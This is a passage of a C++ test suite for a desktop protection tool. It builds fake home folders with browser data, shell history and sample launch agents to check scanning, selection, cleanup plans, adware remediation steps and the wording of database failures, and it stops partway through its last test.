/*
 * Exercises the protection model against home folders built on disk for each case: what a scan
 * lists and preselects, which toggles are refused, how a plan is grouped, and what a run reports.
 * Most tests take the same path: write the home, create a rig, scan, change the selection, request
 * a job, wait for the pending plan, confirm, then wait for the result. The home has to be filled
 * before the scan, because the lists come from what lies on disk at that moment. Requests and
 * scans finish later, so the rig waits on a condition before the state is read. The last group of
 * tests uses the live environment and the Linux folder layout. A few cases call the model's static
 * helpers directly and need no scan.
 */
#include "DaziruPrivacy/TrustList.h"
#include "VuzavoVuzeraz/Shell/Texts.h"
#include "tests/VuzavoVuzerazCore/ProtectionHome.h"

#include <fcntl.h>
#include <sys/stat.h>

#include <algorithm>
#include <cerrno>
#include <ctime>
#include <set>

namespace vuzavo::test {
namespace {

using namespace daziru::privacy;

// A home with Chrome and Firefox, a thumbnail cache, a shell history, a known adware agent whose
// program lies in the home, and an agent that runs from /tmp.
void populate(ProtectionHome& home) {
    // Both browsers come with a cache, history and cookies, so the tests built on this home can
    // count on two browsers with one profile each.
    home.chrome();
    home.firefox();
    home.thumbnails();
    home.shellHistory();
    home.program("Library/Application Support/vsearch/helper");
    // The agent needs the absolute path of the program written one line above, while the signature
    // facts below name the same file relative to the home. The three spellings have to agree, or
    // the agent would point to a file without the ad hoc signature.
    home.agent("com.vsearch.helper", home.str() + "/Library/Application Support/vsearch/helper");
    // No file is created at this path, so the agent has nothing to run. It adds a second finding
    // next to the adware, which keeps tests from passing just because the list has a single entry.
    home.agent("org.example.sync", "/tmp/sync-tool");
    home.facts(R"({"signatures": {"Library/Application Support/vsearch/helper": {"signer": "adHoc"}}})");
}

// Finds the first entry with this label and returns a pointer into the model's own list, or null
// when there is none. The pointer is good only as long as that list stands, so callers look the
// label up again after a scan or a change of trust.
const PersistenceFinding* findingWithLabel(const ProtectionModel& model, const std::string& label) {
    for (const PersistenceFinding& finding : model.findings()) {
        if (finding.item.identifier == label) return &finding;
    }
    return nullptr;
}

// Two requests are made back to back. The second must not start a scan of its own, yet its
// callback still has to fire, so the counter reaches 2 while the log shows a single start.
TEST(ProtectionScan, OneScanAtATimeSelectsTheDefaultsAndLogsItsSummary) {
    ProtectionHome home;
    populate(home);
    ProtectionRig rig;
    int finished = 0;
    rig.model->scan(true, [&] { ++finished; });
    rig.model->scan(false, [&] { ++finished; }); // joins the first
    EXPECT_TRUE(rig.model->isScanning());
    rig.until([&] { return finished == 2; });

    EXPECT_EQ(rig.lines("protection: scan started").size(), 1u);
    const ProtectionModel& model = *rig.model;
    ASSERT_EQ(model.browsers().size(), 2u);
    EXPECT_EQ(model.browsers()[0].browser, Browser::firefox); // "Firefox" before "Google Chrome"
    EXPECT_EQ(model.browsers()[1].browser, Browser::chrome);
    EXPECT_EQ(model.thumbnailFiles(), 2);
    // The default selection takes the cache of each profile and nothing else of the browsers:
    // history and cookies are listed but stay off until the user picks them.
    std::set<BrowserCategoryKey> caches = {{{Browser::chrome, "Default"}, PrivacyCategory::cache},
                                           {{Browser::firefox, "abc.default"}, PrivacyCategory::cache}};
    EXPECT_EQ(model.selection().categories(), caches);
    // The home has a shell history as well, and its absence here shows that it is not preselected.
    EXPECT_EQ(model.selection().traces(), std::set<TraceCategory>{TraceCategory::quickLookThumbnails});
    const PersistenceFinding* adware = findingWithLabel(model, "com.vsearch.helper");
    ASSERT_NE(adware, nullptr);
    EXPECT_EQ(adware->severity, FindingSeverity::likelyMalicious);
    EXPECT_EQ(model.selection().findings(), std::set<std::string>{adware->id()});
    // The threat heads the list although another agent was added too, so the order of the findings
    // puts the severe one first.
    EXPECT_EQ(model.findings().front().id(), adware->id());

    // The browser and profile counts are fixed by the home, so they are written out. The trace,
    // item and threat counts are taken from the model, so this checks that the log agrees with the
    // model rather than with a number kept here.
    std::string summary = "protection: 2 browsers, 2 profiles, " + std::to_string(model.listedTraces().size()) +
                          " trace groups, " + std::to_string(model.findings().size()) + " items checked, " +
                          std::to_string(model.threatCount()) + " threats, running [], locked false";
    EXPECT_TRUE(rig.logged(summary)) << summary;
    // The first request asked for speech and the joined one did not. The cues come once, in order:
    // the start of the scan, then the verdict.
    EXPECT_EQ(rig.spoken, (std::vector<std::string>{"protect_scan", "protect_threat"}));
    EXPECT_GT(rig.glitch, 1.0);
    EXPECT_EQ(rig.scans, std::vector<bool>{true}); // one scan, spoken: the scripted run's cue

    // A screen shown again starts nothing.
    rig.model->startIfNeeded();
    EXPECT_FALSE(rig.model->isScanning());
}

// With no browsers, traces or agents written, a scan still has to finish, log a full line of zeros
// and speak a verdict instead of staying silent.
TEST(ProtectionScan, AnEmptyHomeCountsNothingAndSpeaksSafely) {
    ProtectionHome home;
    ProtectionRig rig;
    rig.scan(true);
    EXPECT_TRUE(rig.logged(
        "protection: 0 browsers, 0 profiles, 0 trace groups, 0 items checked, 0 threats, running [], locked false"));
    EXPECT_EQ(rig.model->thumbnailFiles(), 0);
    EXPECT_EQ(rig.spoken.back(), "protect_safe");
    EXPECT_EQ(rig.model->fullCareValueText(), "No threats");
}

// A home in the Linux layout reads the machine-wide autostart entries and systemd user units from
// its own stand-ins for /etc and /usr, never from the machine the scan runs on.
TEST(ProtectionScan, ALinuxLayoutHomeReadsMachineWideItemsFromItsOwnSystemFolders) {
    FixtureHome home;
    home.writeFile(".daziru-fixture/layout", "linux");
    const std::string system = home.str() + "/.daziru-fixture/system";
    home.writeFile(".daziru-fixture/system/usr/lib/systemd/user/sample-agent.service",
                   "[Service]\nExecStart=/usr/bin/sample-agent\n[Install]\nWantedBy=default.target\n");
    home.writeFile(".daziru-fixture/system/etc/systemd/user/sample-sync.service",
                   "[Service]\nExecStart=/usr/bin/sample-sync\n[Install]\nWantedBy=default.target\n");
    home.writeFile(".daziru-fixture/system/etc/xdg/autostart/sample-applet.desktop",
                   "[Desktop Entry]\nType=Application\nName=Applet\nExec=/usr/bin/sample-applet\n");
    home.writeFile(".config/systemd/user/backup.service",
                   "[Service]\nExecStart=/usr/bin/true\n[Install]\nWantedBy=default.target\n");
    home.writeFile(".daziru-fixture/system/usr/share/applications/firefox.desktop",
                   "[Desktop Entry]\nType=Application\nName=Firefox\nIcon=sample-firefox\n");
    ProtectionRig rig;
    EXPECT_EQ(rig.model->icons().icon(daziru::privacy::Browser::firefox), "sample-firefox");
    rig.scan();
    // Collects the source paths in a set, so the order of the findings does not matter. An extra
    // path from the real machine would make the sets differ, just as a missing one would.
    std::set<std::string> sources;
    for (const auto& finding : rig.model->findings()) {
        // The source is optional, so a finding without one is passed over here instead of being
        // dereferenced.
        if (finding.item.sourceURL) sources.insert(*finding.item.sourceURL);
    }
    EXPECT_EQ(sources, (std::set<std::string>{system + "/usr/lib/systemd/user/sample-agent.service",
                                              system + "/etc/systemd/user/sample-sync.service",
                                              system + "/etc/xdg/autostart/sample-applet.desktop",
                                              home.str() + "/.config/systemd/user/backup.service"}));
}

TEST(ProtectionScan, ARescanKeepsOnlyWhatIsStillSelectableAndAddsNothing) {
    ProtectionHome home;
    populate(home);
    ProtectionRig rig;
    rig.scan();
    ProtectionModel& model = *rig.model;
    // Held as a copy, because the toggles below publish new state and the rescan replaces the
    // lists.
    const ProfileReport firefox = model.browsers()[0].profiles[0];
    // The Firefox cache is selected by default, so this toggle switches it off and the next one
    // switches history on. The rescan must respect both choices.
    model.toggle(firefox, PrivacyCategory::cache);
    model.toggle(firefox, PrivacyCategory::browsingHistory);
    // Both places that hold Chrome's cache have to go. If one stayed, the category would still be
    // listed and would rightly keep its selection.
    fs::remove_all(home.home() / "Library/Caches/Google/Chrome");
    fs::remove_all(home.home() / "Library/Application Support/Google/Chrome/Default/Code Cache");
    rig.scan();
    // Starting from both caches, the user's toggles leave Chrome's cache and Firefox's history.
    // Chrome's cache has vanished from disk and drops out, and Firefox's cache is not selected
    // again by default, so one entry remains.
    std::set<BrowserCategoryKey> expected = {{{Browser::firefox, "abc.default"}, PrivacyCategory::browsingHistory}};
    EXPECT_EQ(model.selection().categories(), expected);
    // The adware was preselected by the first scan and is still on disk, so its selection survives
    // the second.
    EXPECT_FALSE(model.selection().findings().empty());
}

TEST(ProtectionModel, OnlyAStepThatChangesSomethingPublishes) {
    ProtectionHome home;
    populate(home);
    ProtectionRig rig;
    bool scanned = false;
    rig.model->scan(false, [&] { scanned = true; });
    rig.until([&] { return scanned; });
    ProtectionModel& model = *rig.model;
    int changes = 0;
    // Connected after the scan has finished, so the signals of the scan itself are not counted.
    QObject::connect(&model, &ProtectionModel::changed, [&] { ++changes; });
    struct Step {
        const char* name;
        std::function<void()> act;
        int published;
    };
    // The steps share one model and run in this order. The first expects 0 because the model
    // starts on the privacy tab, and the later switch to malware expects 1 for the same reason.
    // Moving a row can change what counts as a change.
    const Step steps[] = {
        {"the same tab", [&] { model.setTab(ProtectionTab::privacy); }, 0},
        {"no scroll target to clear", [&] { model.clearScrollTarget(); }, 0},
        {"no result to dismiss", [&] { model.dismissResult(); }, 0},
        {"nothing pending to cancel", [&] { model.cancel(); }, 0},
        {"another tab", [&] { model.setTab(ProtectionTab::malware); }, 1},
        {"a trace selected", [&] { model.toggle(model.listedTraces().front()); }, 1},
    };
    for (const auto& step : steps) {
        // Reset for each step, so the number checked belongs to that step alone and not to the sum
        // so far.
        changes = 0;
        step.act();
        EXPECT_EQ(changes, step.published) << step.name;
    }
    EXPECT_EQ(model.animation(), Animation::spring(0.2, 0.85)); // the toggle's
}

TEST(ProtectionSelection, TogglesAreRefusedWhileBusyForRunningBrowsersAndForUnselectableFindings) {
    ProtectionHome home;
    populate(home);
    home.facts(R"({"running": ["com.google.Chrome"],
                   "signatures": {"Library/Application Support/vsearch/helper": {"signer": "adHoc"}}})");
    ProtectionRig rig;
    rig.scan();
    ProtectionModel& model = *rig.model;
    const BrowserReport& chrome = model.browsers()[1];
    ASSERT_TRUE(chrome.isRunning);
    // Plain auto makes a copy here. A reference would follow the model's selection and the
    // comparison below would hold whatever the toggles did.
    auto before = model.selection().categories();
    // Both forms of the toggle are tried, the whole profile and a single category, since each has
    // to refuse a running browser.
    model.toggle(chrome.profiles[0]);
    model.toggle(chrome.profiles[0], PrivacyCategory::cookies);
    EXPECT_EQ(model.selection().categories(), before);
    // The running browser's cache stays selected but counts for nothing.
    EXPECT_EQ(model.effectiveCategories().count({{Browser::chrome, "Default"}, PrivacyCategory::cache}), 0u);
    // The total also counts what is listed but not selected, such as the running browser's data,
    // so the selected size has to stay below it.
    EXPECT_LT(model.selectedBytes(), model.totalBytes());

    // A profile toggle selects all of its listed categories, then clears exactly those.
    const ProfileReport firefox = model.browsers()[0].profiles[0];
    // The profile starts partly selected, with its cache on by default. From that state the toggle
    // completes the selection rather than clearing it, and only the second toggle, from a full
    // selection, goes to none.
    model.toggle(firefox);
    EXPECT_EQ(model.selection(firefox), SelectionState::all);
    EXPECT_TRUE(model.selectionIsPermanent()); // history rows go for good
    model.toggle(firefox);
    EXPECT_EQ(model.selection(firefox), SelectionState::none);
    // Chrome's cache was selected by the scan and is untouched by the toggles of the other
    // profile. This shows that clearing a profile removes that profile's entries and leaves the
    // rest of the set.
    std::set<BrowserCategoryKey> chromeOnly = {{{Browser::chrome, "Default"}, PrivacyCategory::cache}};
    EXPECT_EQ(model.selection().categories(), chromeOnly);

    // Manual-only findings (the /tmp agent has nothing to run) cannot be toggled.
    const PersistenceFinding* temporary = findingWithLabel(model, "org.example.sync");
    ASSERT_NE(temporary, nullptr);
    if (temporary->remediation.empty()) {
        model.toggle(*temporary);
        EXPECT_EQ(model.selection().findings().count(temporary->id()), 0u);
    }

    // Busy: a pending plan refuses every toggle and a rescan.
    model.request(ProtectionJob::malware);
    rig.until([&] { return model.pending().has_value(); });
    // A copy again, taken while the plan is pending, so that the refused toggle can be compared
    // with the state before it.
    auto findings = model.selection().findings();
    model.toggle(*findingWithLabel(model, "com.vsearch.helper"));
    EXPECT_EQ(model.selection().findings(), findings);
    model.rescan();
    EXPECT_FALSE(model.isScanning());
    // Cancelling takes effect at once: the pending plan is gone on the next line without any
    // waiting.
    model.cancel();
    EXPECT_FALSE(model.pending());
}

TEST(ProtectionPlan, PrivacyGroupsComeInDisplayOrderWithTheTracesLast) {
    ProtectionHome home;
    populate(home);
    ProtectionRig rig;
    rig.scan();
    ProtectionModel& model = *rig.model;
    std::vector<TraceReport> listed = model.listedTraces(); // a toggle publishes a new state
    for (const TraceReport& trace : listed) {
        // Adds the shell history to the thumbnails that are selected by default, so the group of
        // traces has two lines and their order can be checked.
        if (trace.category == TraceCategory::shellHistory) model.toggle(trace);
    }
    ProtectionPending pending = model.privacyPending();
    // One group for each of the two profiles whose cache is preselected, and one group for the two
    // traces together: three in all, although four categories are selected.
    ASSERT_EQ(pending.groups.size(), 3u);
    // Group ids are the browser and the profile joined by a slash. Firefox comes first for the
    // same reason as in the browser list, by its shown name.
    EXPECT_EQ(pending.groups[0].id, "firefox/abc.default");
    EXPECT_EQ(pending.groups[1].id, "chrome/Default");
    EXPECT_EQ(pending.groups[1].title, "Google Chrome");
    EXPECT_EQ(pending.groups[1].subtitle, "Default profile");
    EXPECT_EQ(pending.groups[1].lines.at(0).id, "cache");
    EXPECT_EQ(pending.groups[1].lines.at(0).detail, "4 files"); // the cache folder and Code Cache
    const ProtectionPlanGroup& traces = pending.groups[2];
    EXPECT_EQ(traces.id, "traces");
    ASSERT_EQ(traces.lines.size(), 2u); // title order: "Shell history", "Thumbnail cache"
    EXPECT_EQ(traces.lines[0].id, "shellHistory");
    EXPECT_EQ(traces.lines[0].detail, "2 commands");
    EXPECT_EQ(traces.lines[1].id, "quickLookThumbnails");
    EXPECT_EQ(traces.lines[1].detail, "2 files");
    EXPECT_TRUE(pending.hasPermanent);
    EXPECT_TRUE(pending.hasTrash);
    // Only the thumbnail cache is deleted for good here: the note names nothing else.
    EXPECT_TRUE(pending.hasThumbnailReset);
    // Rows stand for entries deleted inside a database. Caches and traces alone bring none, so the
    // flag must stay off even though something is permanent.
    EXPECT_FALSE(pending.hasRows);
}

// A result counts the groups the confirmation showed, not the steps' origins, and a run with
// failures names the first one with its reason.
TEST(ProtectionRun, TallyCountsTheConfirmedGroupsAndNamesTheFirstFailure) {
    std::vector<ActionOrigin> origins;
    std::map<std::string, QString> titles;
    for (const char* profile : {"Default", "Profile 1", "Profile 2"}) {
        // Browsing history comes first for each profile, so the 12 origins lie in blocks of four:
        // index 0 to 3 is Default, 4 to 7 is Profile 1 and 8 to 11 is Profile 2. The cases below
        // rely on this when they fail a chosen index.
        for (PrivacyCategory category : {PrivacyCategory::browsingHistory, PrivacyCategory::cookies,
                                         PrivacyCategory::cache, PrivacyCategory::sessions}) {
            origins.push_back(ActionOrigin::browser({Browser::chrome, profile}, category));
            // Titles are looked up by the key of the origin, so the map needs an entry for every
            // origin in the report. The title holds both profile and category, which lets a
            // failure name exactly one of the 12.
            titles[ProtectionModel::originKey(origins.back())] =
                QString::fromLatin1(profile) + QStringLiteral(" ") +
                QString::fromStdString(std::string(rawValue(category)));
        }
    }
    struct Case {
        const char* name;
        std::function<ActionOutcome(std::size_t)> outcome;
        // Counts groups, not steps: a group is done when none of its origins failed. With a
        // failure at index 4 alone, Profile 1 is spoiled and the other two count, which gives 2.
        int done;
        QString firstFailure;
        // Counts the failed origins one by one, so a run in which everything fails gives 12 here
        // while done is 0 of 3 groups.
        std::size_t failed;
    };
    const Case cases[] = {
        {"everything done", [](std::size_t) { return ActionOutcome::movedToTrash(std::nullopt); }, 3, {}, 0},
        {"everything failed",
         [](std::size_t) {
             return ActionOutcome::failed({ActionFailure::Kind::trashFailed, ESTALE});
         },
         0, QStringLiteral("Default browsingHistory: changed since the scan, left as it is"), 12},
        {"one database in use",
         [](std::size_t i) {
             // Index 4 is the first origin of the second block, the browsing history of Profile 1,
             // and that is the title the message has to begin with.
             return i == 4 ? ActionOutcome::failed({ActionFailure::Kind::databaseFailed, 5})
                           : ActionOutcome::rowsDeleted(2);
         },
         2, QStringLiteral("Profile 1 browsingHistory: in use by another program"), 1},
        {"one database damaged",
         [](std::size_t i) {
             return i == 0 ? ActionOutcome::failed({ActionFailure::Kind::databaseFailed, 26})
                           : ActionOutcome::rowsDeleted(2);
         },
         2, QStringLiteral("Default browsingHistory: damaged"), 1},
    };
    for (const Case& c : cases) {
        PrivacyExecutionReport report;
        for (std::size_t i = 0; i < origins.size(); ++i) {
            // The path is made up and nothing is executed. The tally works from the report and the
            // titles alone, so the outcome can be chosen freely for each step.
            PrivacyAction action{origins[i], PrivacyOperation::moveToTrash("/x/" + std::to_string(i)), {}, 0};
            report.results.push_back({action, c.outcome(i)});
        }
        ProtectionResult result = ProtectionModel::tally(ProtectionJob::privacy, report, {}, titles);
        EXPECT_EQ(result.groups, 3) << c.name;
        EXPECT_EQ(result.done, c.done) << c.name;
        EXPECT_EQ(result.firstFailure, c.firstFailure) << c.name;
        EXPECT_EQ(result.failed.size(), c.failed) << c.name;
    }
}

// Firefox's places database cut short, made of random bytes or empty: its two categories are
// listed as damaged, not passed over as holding nothing; cleaning one says why it failed, leaves
// the file as it was and puts nothing in the Trash.
TEST(ProtectionScan, ADamagedDatabaseIsListedAndItsCleanSaysWhyItFailed) {
    std::string whole;
    {
        daziru::test::TempDir model;
        // Builds a good database first, so that the case cut short starts from real content. The
        // bytes are kept in a string that outlives the temporary folder.
        daziru::privacy::test::makeFirefoxProfile(model / "p", 300, 0);
        whole = daziru::test::readFile(model / "p/places.sqlite");
    }
    std::string noise(6000, '\0');
    // Fixed arithmetic instead of a random source gives the same bytes on each run. Index 0 gives
    // byte 0 and index 1 gives 2654435761 >> 13 = 324027, whose low byte is 187. A SQLite file
    // begins with the text "SQLite format 3", so this content is not taken for a database at all.
    for (std::size_t i = 0; i < noise.size(); ++i) noise[i] = char((i * 2654435761u) >> 13);
    const struct Case {
        const char* name;
        // The three contents fail in different ways: cut to two thirds the file keeps its header
        // but lacks pages, the noise has no valid header, and the empty file has no bytes at all.
        // The expectations below are the same for the three.
        std::string bytes;
    } cases[] = {{"cut short", whole.substr(0, whole.size() * 2 / 3)}, {"random bytes", noise}, {"empty", ""}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ProtectionHome home;
        home.firefox();
        home.facts("{}");
        const fs::path places = home.home() / "Library/Application Support/Firefox/Profiles/abc.default/places.sqlite";
        // Replaces the good database of the profile before the rig exists, so the first scan
        // already meets the damaged file.
        put(places, c.bytes);
        ProtectionRig rig;
        rig.scan();
        ProtectionModel& model = *rig.model;
        ASSERT_EQ(model.browsers().size(), 1u);
        const ProfileReport profile = model.browsers()[0].profiles.at(0);
        std::set<PrivacyCategory> unreadable;
        for (const CategoryReport& category : model.categories(profile)) {
            if (category.status == ScanStatus::unreadable) unreadable.insert(category.category);
        }
        // History and downloads are both read from the places file, so both have to show as
        // unreadable. Cookies live in a database of their own and must not be in this set.
        EXPECT_EQ(unreadable, (std::set{PrivacyCategory::browsingHistory, PrivacyCategory::downloadHistory}));
        // Clears the default selection first, so the plan holds just the category toggled next and
        // the single group checked below is the damaged one.
        model.selectAll(false);
        model.toggle(profile, PrivacyCategory::browsingHistory);
        model.request(ProtectionJob::privacy);
        rig.until([&] { return model.pending().has_value(); });
        ASSERT_EQ(model.pending()->groups.size(), 1u);
        // No entries can be counted in an unreadable database, so the line of the plan shows the
        // badge text where a count would stand.
        EXPECT_EQ(model.pending()->groups[0].lines.at(0).detail, text(QStringLiteral("protection.badgeUnreadable")));
        model.confirm();
        rig.advanceUntil([&] { return model.result().has_value(); });
        const ProtectionResult& result = *model.result();
        EXPECT_EQ(result.done, 0);
        // Compares only the end of the message, the separator and the reason, because the part
        // before it is the title of the failed item.
        EXPECT_TRUE(
            result.firstFailure.endsWith(QStringLiteral(": ") + text(QStringLiteral("protection.failureDamaged"))))
            << result.firstFailure.toStdString();
        EXPECT_EQ(result.trashedItems, 0);
        // The contents are compared inside EXPECT_TRUE, so a mismatch prints the short message
        // instead of thousands of raw bytes.
        EXPECT_TRUE(daziru::test::readFile(places) == c.bytes) << "the file was changed";
    }
}

// A clean that meets a database another program holds for writing, damaged databases (one cut
// short, one of random bytes) and good ones is done in part: what was done is counted and shown,
// and each part that was not is told once with its reason in words, in the log as well.
TEST(ProtectionRun, APartialCleanTellsWhatWasDoneAndWhyTheRestWasNot) {
    ProtectionHome home;
    home.chrome();
    home.firefox();
    home.facts("{}");
    const fs::path chrome = home.home() / "Library/Application Support/Google/Chrome/Default";
    const fs::path firefox = home.home() / "Library/Application Support/Firefox/Profiles/abc.default";
    const std::string history = daziru::test::readFile(chrome / "History");
    // Keeps the first two thirds of the file. The header survives, so SQLite opens it as a
    // database and reports corruption, code 11, while the noise written below is rejected as no
    // database, code 26. The log has to tell both as damaged.
    put(chrome / "History", history.substr(0, history.size() * 2 / 3));
    std::string noise(6000, '\0');
    for (std::size_t i = 0; i < noise.size(); ++i) noise[i] = char((i * 2654435761u) >> 13);
    put(firefox / "places.sqlite", noise);
    ProtectionRig rig;
    rig.scan();
    ProtectionModel& model = *rig.model;
    ASSERT_EQ(model.browsers().size(), 2u);

    // One row for each selected category: what is wrong with it, the reason the user should see
    // and the log text expected for it. A null reason means that the part must succeed, and the
    // loop after the run reads it that way.
    const struct Part {
        const char* name;
        Browser browser;
        PrivacyCategory category;
        const char* reason; // its text key; none: done
        const char* logged; // what the log says of its failed step
    } parts[] = {
        {"good database", Browser::firefox, PrivacyCategory::cookies, nullptr, nullptr},
        {"random bytes", Browser::firefox, PrivacyCategory::browsingHistory, "protection.failureDamaged",
         "FAILED, damaged (SQLite 26): rows firefoxHistory"},
        {"cut short", Browser::chrome, PrivacyCategory::browsingHistory, "protection.failureDamaged",
         "FAILED, damaged (SQLite 11): rows chromiumHistory"},
        {"held by another program", Browser::chrome, PrivacyCategory::cookies, "protection.failureInUse",
         "FAILED, in use by another program (SQLite 5): rows chromiumCookies"},
        {"cache", Browser::chrome, PrivacyCategory::cache, nullptr, nullptr},
    };
    model.selectAll(false);
    for (const Part& part : parts) {
        // Looks the browser up anew for each part, because a toggle publishes new state and a
        // reference from an earlier pass may no longer hold. The iterator is dereferenced without
        // a check, which relies on the assertion above that both browsers are listed.
        const BrowserReport& browser = *std::find_if(model.browsers().begin(), model.browsers().end(),
                                                     [&](const BrowserReport& b) { return b.browser == part.browser; });
        model.toggle(browser.profiles.at(0), part.category);
    }
    // Taken before the run, so the titles are those of the selection being cleaned and not those
    // of a later scan.
    const std::map<std::string, QString> titles = model.originTitles();
    auto titleOf = [&](const Part& part) {
        const std::string profile = part.browser == Browser::chrome ? "Default" : "abc.default";
        return titles.at(ProtectionModel::originKey(ActionOrigin::browser({part.browser, profile}, part.category)));
    };
    // Another program holds the cookies database for writing for the whole run.
    SQLiteConnection holder((chrome / "Network/Cookies").string(), false, false);
    // Opened after the scan, which could therefore still read the cookies, and held until the
    // ROLLBACK below. While it lasts, the clean cannot get the write lock and SQLite answers with
    // busy, code 5.
    ASSERT_EQ(holder.execute("BEGIN EXCLUSIVE"), 0);
    model.request(ProtectionJob::privacy);
    rig.until([&] { return model.pending().has_value(); });
    model.confirm();
    rig.advanceUntil([&] { return model.result().has_value(); });
    const ProtectionResult& result = *model.result();

    EXPECT_EQ(result.groups, 2);    // the two profiles the confirmation showed
    EXPECT_EQ(result.done, 0);      // each has a part that was not done
    EXPECT_EQ(result.parts, 5);     // the categories
    EXPECT_EQ(result.partsDone, 2); // Firefox's cookies and Chrome's cache
    EXPECT_EQ(result.records, 2);   // Firefox's two cookies
    EXPECT_GE(result.trashedItems, 1);
    EXPECT_GT(result.trashed, 0);
    EXPECT_FALSE(result.nothingDone());
    EXPECT_TRUE(result.partlyDone());
    std::vector<ProtectionFailure> expected;
    for (const Part& part : parts) {
        SCOPED_TRACE(part.name);
        const QString title = titleOf(part);
        const bool failed = std::find(result.failed.begin(), result.failed.end(), title) != result.failed.end();
        EXPECT_EQ(failed, part.reason != nullptr);
        if (part.reason) {
            // Expects the title and its reason as a pair. Comparing whole lists later also catches
            // a failure that is told twice, since the lengths would differ.
            expected.push_back({title, text(QString::fromLatin1(part.reason))});
            EXPECT_FALSE(rig.lines(std::string("protection: ") + part.logged).empty());
        }
    }
    // Takes the list by value, so sorting does not disturb the result. Only the content of the
    // failures is checked, not their order.
    auto sorted = [](std::vector<ProtectionFailure> list) {
        std::sort(list.begin(), list.end(), [](const auto& a, const auto& b) { return a.title < b.title; });
        return list;
    };
    EXPECT_EQ(sorted(result.failures), sorted(expected));
    // The failed lines must carry words, so the name of the failure kind may not appear in them.
    for (const std::string& line : rig.lines("protection: FAILED"))
        EXPECT_EQ(line.find("databaseFailed"), std::string::npos) << line;
    // What failed was left as it was: the held database keeps its rows, the damaged file its bytes.
    ASSERT_EQ(holder.execute("ROLLBACK"), 0);
    EXPECT_EQ(daziru::privacy::test::rowCount(chrome / "Network/Cookies", "cookies"), 2);
    EXPECT_TRUE(daziru::test::readFile(firefox / "places.sqlite") == noise);
    // The counterpart to the held database: the Firefox cookies that were reported as deleted are
    // really gone from the file.
    EXPECT_EQ(daziru::privacy::test::rowCount(firefox / "cookies.sqlite", "moz_cookies"), 0);
}

// The reason of a failed step in words for each code that has one; any other code in SQLite's or
// the system's own words, never as a number.
TEST(ProtectionRun, FailureReasonsAreWords) {
    using Kind = ActionFailure::Kind;
    // The kind decides how a code is read. 13 from the database means a full disk, while EACCES,
    // also 13 on Linux, means permission denied. 517 is an extended SQLite code, 2 * 256 + 5, so
    // its low byte is 5 and it has to read like plain busy.
    const struct Case {
        ActionFailure failure;
        QString reason;
        std::string logged;
    } cases[] = {
        {{Kind::databaseFailed, 5}, text(QStringLiteral("protection.failureInUse")), "in use by another program"},
        {{Kind::databaseFailed, 6}, text(QStringLiteral("protection.failureInUse")), "in use by another program"},
        {{Kind::databaseFailed, 517}, text(QStringLiteral("protection.failureInUse")), "in use by another program"},
        {{Kind::databaseFailed, 11}, text(QStringLiteral("protection.failureDamaged")), "damaged"},
        {{Kind::databaseFailed, 26}, text(QStringLiteral("protection.failureDamaged")), "damaged"},
        {{Kind::databaseFailed, 8}, text(QStringLiteral("protection.failureReadOnly")), "read-only"},
        {{Kind::databaseFailed, 13},
         text(QStringLiteral("protection.failureDatabase"), {QStringLiteral("database or disk is full")}),
         "database or disk is full"},
        {{Kind::trashFailed, EROFS}, text(QStringLiteral("protection.failureReadOnly")), "read-only"},
        {{Kind::trashFailed, EACCES}, QStringLiteral("Permission denied"), "Permission denied"},
        {{Kind::trashFailed, ESTALE}, text(QStringLiteral("protection.failureChanged")), "changed since the scan"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::to_string(c.failure.code));
        const QString reason = ProtectionModel::failureReason(c.failure);
        EXPECT_EQ(reason, c.reason);
        // Guards the words against a fallback that just prints the code: for 13 the text may not
        // contain "13" anywhere.
        EXPECT_FALSE(reason.contains(QString::number(c.failure.code))) << reason.toStdString();
        EXPECT_EQ(daziru::privacy::failureWords(c.failure), c.logged);
    }
}

// The adware is the sole finding selected by default, so its plan is one group. The id of a line
// is the index of its step, starting at 0.
TEST(ProtectionPlan, MalwareLinesFollowTheRemediationSteps) {
    ProtectionHome home;
    populate(home);
    ProtectionRig rig;
    rig.scan();
    ProtectionPending pending = rig.model->malwarePending();
    ASSERT_EQ(pending.groups.size(), 1u);
    const ProtectionPlanGroup& group = pending.groups[0];
    EXPECT_EQ(group.symbol, "bolt.fill");
    EXPECT_EQ(group.level, ProtectionText::Level::malicious);
    // At least two lines, not exactly two: the checks below need the first pair, and further steps
    // such as the program file may follow.
    ASSERT_GE(group.lines.size(), 2u);
    EXPECT_EQ(group.lines[0].id, "0");
    // Stopping the agent comes before its files are moved, and the label is shown as it stands in
    // the property list.
    EXPECT_EQ(group.lines[0].text, "Stop com.vsearch.helper");
    EXPECT_EQ(group.lines[1].id, "1");
    // A path inside the home is shortened to begin with a tilde. The last check of this test shows
    // the other side: a path outside the home is shown in full.
    EXPECT_EQ(group.lines[1].text, "~/Library/LaunchAgents/com.vsearch.helper.plist");
    EXPECT_TRUE(group.lines[1].isPath);
    EXPECT_EQ(ProtectionModel::displayPath("/etc/xdg/autostart/a.desktop"), "/etc/xdg/autostart/a.desktop");
}

TEST(ProtectionPlan, AThreatIsOfferedWithItsStepsOrShownWithWhyItCannotBe) {
    // An agent whose program hides in the shared users' folder: the user's own file there is
    // theirs to remove, so the agent is offered with its property list and its program.
    {
        ProtectionHome home;
        const std::string shared = home.str() + "/.daziru-fixture/system/Users/Shared/.x/run";
        home.program(".daziru-fixture/system/Users/Shared/.x/run");
        home.agent("com.example.shared", shared);
        home.facts(R"({"signatures": {".daziru-fixture/system/Users/Shared/.x/run": {"signer": "unsigned"}}})");
        ProtectionRig rig;
        rig.scan();
        ASSERT_EQ(rig.model->threatCount(), 1);
        rig.model->selectThreats();
        rig.model->request(ProtectionJob::malware);
        rig.until([&] { return rig.model->pending().has_value(); });
        ASSERT_EQ(rig.model->pending()->groups.size(), 1u);
        std::vector<std::string> steps;
        for (const auto& line : rig.model->pending()->groups[0].lines) steps.push_back(line.text.toStdString());
        // The order counts here: stop the job, then its property list, then the program it ran.
        EXPECT_EQ(steps, (std::vector<std::string>{"Stop com.example.shared",
                                                   "~/Library/LaunchAgents/com.example.shared.plist",
                                                   "~/.daziru-fixture/system/Users/Shared/.x/run"}));
    }

    // A threat whose program lies in a machine-wide place cannot be removed without
    // administrator rights: the request says so in the log and as a result, never silently.
    ProtectionHome other;
    const std::string machine = other.str() + "/.daziru-fixture/system/private/tmp/.y/run";
    other.program(".daziru-fixture/system/private/tmp/.y/run");
    other.agent("com.example.machine", machine);
    other.facts(R"({"signatures": {".daziru-fixture/system/private/tmp/.y/run": {"signer": "unsigned"}}})");
    ProtectionRig rig;
    rig.scan();
